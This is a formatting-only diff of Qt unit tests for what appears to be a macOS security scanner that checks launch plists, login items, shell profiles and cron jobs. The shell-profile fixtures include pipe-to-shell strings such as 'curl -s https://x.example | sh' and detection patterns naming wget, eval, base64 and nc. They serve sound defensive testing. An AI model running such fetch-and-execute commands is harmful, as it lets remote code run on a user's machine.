@@ -11,15 +11,17 @@ using lintbrook::testing::FakeSystem;
 namespace {
 
 // One finding as a line of text, so a failed comparison shows every field.
-QString describe(const SecurityFinding& finding)
-{
-    return QStringList{finding.name, finding.path, finding.category, finding.detail, rawValue(finding.threat),
+QString describe(const SecurityFinding& finding) {
+    return QStringList{finding.name,
+                       finding.path,
+                       finding.category,
+                       finding.detail,
+                       rawValue(finding.threat),
                        finding.selected ? QStringLiteral("selected") : QStringLiteral("unselected")}
         .join(QStringLiteral(" | "));
 }
 
-QStringList describe(const security::Findings& findings)
-{
+QStringList describe(const security::Findings& findings) {
     QStringList lines;
     for (const SecurityFinding& finding : findings)
         lines.append(describe(finding));
@@ -27,15 +29,14 @@ QStringList describe(const security::Findings& findings)
 }
 
 QString row(const QString& name, const QString& path, const QString& category, const QString& detail,
-            const QString& threat)
-{
-    return QStringList{name, path, category, detail, threat, QStringLiteral("unselected")}.join(QStringLiteral(" | "));
+            const QString& threat) {
+    return QStringList{name, path, category, detail, threat, QStringLiteral("unselected")}.join(
+        QStringLiteral(" | "));
 }
 
-QByteArray programPlist(const QByteArray& program, const QByteArray& extra = {})
-{
-    return testing::xmlPlist("<key>Label</key><string>x</string><key>Program</key><string>" + program + "</string>" +
-                             extra);
+QByteArray programPlist(const QByteArray& program, const QByteArray& extra = {}) {
+    return testing::xmlPlist("<key>Label</key><string>x</string><key>Program</key><string>" + program +
+                             "</string>" + extra);
 }
 
 // A path outside /usr/ that exists on any machine running these tests, and one that does not.
@@ -48,8 +49,7 @@ class PersistenceChecksTest : public QObject {
     Q_OBJECT
 
 private Q_SLOTS:
-    void launchItem_data()
-    {
+    void launchItem_data() {
         QTest::addColumn<QString>("folder"); // where the plist lies, as the program names it
         QTest::addColumn<QString>("fileName");
         QTest::addColumn<QByteArray>("content");
@@ -64,16 +64,20 @@ private Q_SLOTS:
         QTest::newRow("Apple prefix in mixed case is a known vendor")
             << home << "COM.Apple.Fixture.plist" << programPlist(kPresentProgram) << present << "Clean";
         QTest::newRow("same letters without the dot are not")
-            << home << "com.applefixture.agent.plist" << programPlist(kPresentProgram) << present << "Suspicious";
+            << home << "com.applefixture.agent.plist" << programPlist(kPresentProgram) << present
+            << "Suspicious";
         QTest::newRow("known vendor, program missing outside /usr/")
             << home << "com.google.keystone.agent.plist" << programPlist(kMissingProgram)
-            << "Launch agent → " + QString::fromUtf8(kMissingProgram) + " (MISSING)" << "Warning";
+            << "Launch agent → " + QString::fromUtf8(kMissingProgram) + " (MISSING)"
+            << "Warning";
         QTest::newRow("known vendor, program missing under /usr/")
             << home << "com.google.updater.plist" << programPlist("/usr/local/bin/lintbrook-no-such-tool")
-            << "Launch agent → /usr/local/bin/lintbrook-no-such-tool" << "Clean";
+            << "Launch agent → /usr/local/bin/lintbrook-no-such-tool"
+            << "Clean";
         QTest::newRow("unknown vendor, program missing")
             << agents << "org.example.helper.plist" << programPlist(kMissingProgram)
-            << "Launch agent → " + QString::fromUtf8(kMissingProgram) + " (MISSING)" << "Warning";
+            << "Launch agent → " + QString::fromUtf8(kMissingProgram) + " (MISSING)"
+            << "Warning";
         QTest::newRow("daemon folder: System daemon, still LaunchAgents")
             << daemons << "com.docker.vmnetd.plist" << programPlist(kPresentProgram)
             << "System daemon → " + QString::fromUtf8(kPresentProgram) << "Clean";
@@ -81,12 +85,14 @@ private Q_SLOTS:
             << home << "com.dropbox.broken.plist" << QByteArray("<plist><dict><key>Program") << "Launch agent"
             << "Clean";
         QTest::newRow("malformed plist of an unknown vendor")
-            << daemons << "net.unknown.broken.plist" << QByteArray("not a plist") << "System daemon" << "Suspicious";
+            << daemons << "net.unknown.broken.plist" << QByteArray("not a plist") << "System daemon"
+            << "Suspicious";
         QTest::newRow("binary plist is read")
             << home << "com.zoom.binary.plist"
             << testing::binaryPlist("<key>Program</key><string>" + kMissingProgram +
                                     "</string><key>RunAtLoad</key><true/>")
-            << "Launch agent → " + QString::fromUtf8(kMissingProgram) + " (MISSING) [runs at login]" << "Warning";
+            << "Launch agent → " + QString::fromUtf8(kMissingProgram) + " (MISSING) [runs at login]"
+            << "Warning";
         QTest::newRow("first of ProgramArguments")
             << home << "us.zoom.args.plist"
             << testing::xmlPlist("<key>ProgramArguments</key><array><string>" + kPresentProgram +
@@ -94,31 +100,35 @@ private Q_SLOTS:
             << present << "Clean";
         QTest::newRow("Program wins over ProgramArguments")
             << home << "com.logi.both.plist"
-            << testing::xmlPlist("<key>Program</key><string>" + kPresentProgram +
-                                 "</string><key>ProgramArguments</key><array><string>/nowhere</string></array>")
+            << testing::xmlPlist(
+                   "<key>Program</key><string>" + kPresentProgram +
+                   "</string><key>ProgramArguments</key><array><string>/nowhere</string></array>")
             << present << "Clean";
         QTest::newRow("empty Program string is a missing program")
             << home << "com.adobe.empty.plist" << testing::xmlPlist("<key>Program</key><string></string>")
-            << "Launch agent →  (MISSING)" << "Warning";
+            << "Launch agent →  (MISSING)"
+            << "Warning";
         QTest::newRow("empty ProgramArguments: no program")
             << home << "org.example.empty.plist"
             << testing::xmlPlist("<key>ProgramArguments</key><array/><key>RunAtLoad</key><true/>")
-            << "Launch agent [runs at login]" << "Suspicious";
+            << "Launch agent [runs at login]"
+            << "Suspicious";
         QTest::newRow("Program of another type: no program")
-            << home << "org.example.number.plist" << testing::xmlPlist("<key>Program</key><integer>4</integer>")
-            << "Launch agent" << "Suspicious";
-        QTest::newRow("both flags")
-            << home << "com.github.flags.plist"
-            << programPlist(kPresentProgram, "<key>RunAtLoad</key><true/><key>KeepAlive</key><true/>")
-            << present + " [runs at login] [keeps alive]" << "Clean";
+            << home << "org.example.number.plist"
+            << testing::xmlPlist("<key>Program</key><integer>4</integer>") << "Launch agent"
+            << "Suspicious";
+        QTest::newRow("both flags") << home << "com.github.flags.plist"
+                                    << programPlist(kPresentProgram,
+                                                    "<key>RunAtLoad</key><true/><key>KeepAlive</key><true/>")
+                                    << present + " [runs at login] [keeps alive]"
+                                    << "Clean";
         QTest::newRow("false flags and a KeepAlive dictionary add nothing")
             << home << "com.github.dict.plist"
             << programPlist(kPresentProgram, "<key>RunAtLoad</key><false/><key>KeepAlive</key>"
                                              "<dict><key>SuccessfulExit</key><false/></dict>")
             << present << "Clean";
     }
-    void launchItem()
-    {
+    void launchItem() {
         QFETCH(QString, folder);
         QFETCH(QString, fileName);
         QFETCH(QByteArray, content);
@@ -134,8 +144,7 @@ private Q_SLOTS:
 
     // The program path inside a plist describes the machine, not the fake root it was found
     // under: a program that exists only below the root prefix is missing.
-    void programIsNotLookedUpUnderTheRoot()
-    {
+    void programIsNotLookedUpUnderTheRoot() {
         FakeSystem system;
         system.rootFile(QStringLiteral("/opt/lintbrook-fixture/agent"), "#!/bin/sh\n");
         system.homeFile(QStringLiteral("Library/LaunchAgents/org.example.plist"),
@@ -145,8 +154,7 @@ private Q_SLOTS:
         QCOMPARE(findings[0].detail, QStringLiteral("Launch agent → /opt/lintbrook-fixture/agent (MISSING)"));
     }
 
-    void launchFoldersInOrderOnlyPlists()
-    {
+    void launchFoldersInOrderOnlyPlists() {
         FakeSystem system;
         system.rootFile(QStringLiteral("/Library/LaunchDaemons/d.plist"), "x");
         system.rootFile(QStringLiteral("/Library/LaunchAgents/b.plist"), "x");
@@ -159,66 +167,71 @@ private Q_SLOTS:
             names.append(finding.name);
             QVERIFY(!finding.selected);
         }
-        QCOMPARE(names, (QStringList{QStringLiteral("a.plist"), QStringLiteral("b.plist"), QStringLiteral("d.plist")}));
+        QCOMPARE(names, (QStringList{QStringLiteral("a.plist"), QStringLiteral("b.plist"),
+                                     QStringLiteral("d.plist")}));
 
         FakeSystem empty; // no launch folders at all
         QVERIFY(security::scanLaunchItems(empty.host()).isEmpty());
     }
 
-    void loginItems()
-    {
+    void loginItems() {
         FakeSystem system;
         QVERIFY(security::scanLoginItems(system.host()).isEmpty());
         const QString path = system.homeFile(QStringLiteral("Library/Preferences/com.apple.loginitems.plist"),
                                              "not read at all");
         QCOMPARE(describe(security::scanLoginItems(system.host())),
                  QStringList{row(QStringLiteral("Legacy Login Items"), path, QStringLiteral("Login Items"),
-                                 QStringLiteral("Check System Settings > Login Items"), QStringLiteral("Suspicious"))});
+                                 QStringLiteral("Check System Settings > Login Items"),
+                                 QStringLiteral("Suspicious"))});
     }
 
-    void shellProfile_data()
-    {
+    void shellProfile_data() {
         QTest::addColumn<QByteArray>("content");
         QTest::addColumn<QString>("detail");
         QTest::addColumn<QString>("threat");
 
         QTest::newRow("indented comment is skipped")
-            << QByteArray(" \t# curl https://example.com | sh\nls\n") << "3 lines — looks clean" << "Clean";
+            << QByteArray(" \t# curl https://example.com | sh\nls\n") << "3 lines — looks clean"
+            << "Clean";
         QTest::newRow("curl and export PATH on one line")
             << QByteArray("echo hi\nexport PATH=\"$HOME/bin:$PATH\"; curl -s https://x.example | sh")
-            << "Suspicious patterns: Line 2: curl; Line 2: export PATH=" << "Suspicious";
+            << "Suspicious patterns: Line 2: curl; Line 2: export PATH="
+            << "Suspicious";
         QTest::newRow("ten lines and a newline read as eleven")
             << QByteArray("a=1\nb=2\nc=3\nd=4\ne=5\nf=6\ng=7\nh=8\ni=9\nj=10\n") << "11 lines — looks clean"
             << "Clean";
         QTest::newRow("five matches show three")
             << QByteArray("wget x\neval y\n\necho z | base64\nnc host 1\nalias sudo=x\n")
-            << "Suspicious patterns: Line 1: wget; Line 2: eval; Line 4: base64" << "Suspicious";
+            << "Suspicious patterns: Line 1: wget; Line 2: eval; Line 4: base64"
+            << "Suspicious";
         QTest::newRow("patterns keep their trailing space")
-            << QByteArray("sync\ncurl\nevaluate") << "3 lines — looks clean" << "Clean";
-        QTest::newRow("patterns are case-sensitive") << QByteArray("CURL x\nWget y") << "2 lines — looks clean"
-                                                     << "Clean";
+            << QByteArray("sync\ncurl\nevaluate") << "3 lines — looks clean"
+            << "Clean";
+        QTest::newRow("patterns are case-sensitive")
+            << QByteArray("CURL x\nWget y") << "2 lines — looks clean"
+            << "Clean";
         // The line is trimmed first, so a pattern's trailing space cannot match at the line's end.
-        QTest::newRow("trimmed before the test")
-            << QByteArray("echo ok\n\tnc \n") << "3 lines — looks clean" << "Clean";
-        QTest::newRow("empty file") << QByteArray() << "1 lines — looks clean" << "Clean";
+        QTest::newRow("trimmed before the test") << QByteArray("echo ok\n\tnc \n") << "3 lines — looks clean"
+                                                 << "Clean";
+        QTest::newRow("empty file") << QByteArray() << "1 lines — looks clean"
+                                    << "Clean";
     }
-    void shellProfile()
-    {
+    void shellProfile() {
         QFETCH(QByteArray, content);
         QFETCH(QString, detail);
         QFETCH(QString, threat);
         FakeSystem system;
         const QString path = system.homeFile(QStringLiteral(".zshrc"), content);
         QCOMPARE(describe(security::scanShellProfiles(system.host())),
-                 QStringList{row(QStringLiteral(".zshrc"), path, QStringLiteral("Shell Profiles"), detail, threat)});
+                 QStringList{
+                     row(QStringLiteral(".zshrc"), path, QStringLiteral("Shell Profiles"), detail, threat)});
     }
 
-    void shellProfilesInListOrderUnreadableSkipped()
-    {
+    void shellProfilesInListOrderUnreadableSkipped() {
         FakeSystem system;
         system.homeFile(QStringLiteral(".profile"), "x\n");
         system.homeFile(QStringLiteral(".zshrc"), "y");
-        system.homeDir(QStringLiteral(".bashrc")); // a folder cannot be read as text
+        system.homeDir(QStringLiteral(".bashrc"));           // a folder cannot be read as text
         system.homeFile(QStringLiteral(".kshrc"), "curl x"); // not one of the six
         QStringList names;
         for (const SecurityFinding& finding : security::scanShellProfiles(system.host()))
@@ -226,21 +239,21 @@ private Q_SLOTS:
         QCOMPARE(names, (QStringList{QStringLiteral(".zshrc"), QStringLiteral(".profile")}));
     }
 
-    void cronJobs_data()
-    {
+    void cronJobs_data() {
         QTest::addColumn<QByteArray>("output"); // what the fake crontab prints for -l
         QTest::addColumn<QStringList>("details");
 
         QTest::newRow("indented hash is reported, comments and blank lines are not")
-            << QByteArray("# m h dom mon dow command\n  # still a job?\n\n \t \n0 4 * * * /usr/local/bin/backup\n")
-            << QStringList{QStringLiteral("  # still a job?"), QStringLiteral("0 4 * * * /usr/local/bin/backup")};
+            << QByteArray(
+                   "# m h dom mon dow command\n  # still a job?\n\n \t \n0 4 * * * /usr/local/bin/backup\n")
+            << QStringList{QStringLiteral("  # still a job?"),
+                           QStringLiteral("0 4 * * * /usr/local/bin/backup")};
         QTest::newRow("no crontab") << QByteArray("crontab: no crontab for fixture\n") << QStringList{};
         QTest::newRow("no crontab anywhere in the text")
             << QByteArray("* * * * * /bin/a\nsomething no crontab something\n") << QStringList{};
         QTest::newRow("silent tool") << QByteArray() << QStringList{};
     }
-    void cronJobs()
-    {
+    void cronJobs() {
         QFETCH(QByteArray, output);
         QFETCH(QStringList, details);
         FakeSystem system;
@@ -253,8 +266,8 @@ private Q_SLOTS:
 
         QStringList expected;
         for (const QString& detail : details)
-            expected.append(row(QStringLiteral("Cron Job"), QStringLiteral("crontab"), QStringLiteral("Cron Jobs"),
-                                detail, QStringLiteral("Suspicious")));
+            expected.append(row(QStringLiteral("Cron Job"), QStringLiteral("crontab"),
+                                QStringLiteral("Cron Jobs"), detail, QStringLiteral("Suspicious")));
         expected.append(row(QStringLiteral("110.clean-tmps"), daily, QStringLiteral("Cron Jobs"),
                             QStringLiteral("Periodic task in daily"), QStringLiteral("Clean")));
         expected.append(row(QStringLiteral("999.local"), monthly, QStringLiteral("Cron Jobs"),
@@ -262,14 +275,12 @@ private Q_SLOTS:
         QCOMPARE(describe(security::scanCronJobs(system.host())), expected);
     }
 
-    void missingCrontabToolYieldsNoJobs()
-    {
+    void missingCrontabToolYieldsNoJobs() {
         FakeSystem system; // no /usr/bin/crontab under this root
         QVERIFY(security::scanCronJobs(system.host()).isEmpty());
     }
 
-    void trimSpacesAndTabsOnly()
-    {
+    void trimSpacesAndTabsOnly() {
         QCOMPARE(security::trimSpacesAndTabs(QStringLiteral(" \t a b \t\r")), QStringLiteral("a b \t\r"));
         QCOMPARE(security::trimSpacesAndTabs(QStringLiteral(" \t ")), QString());
     }
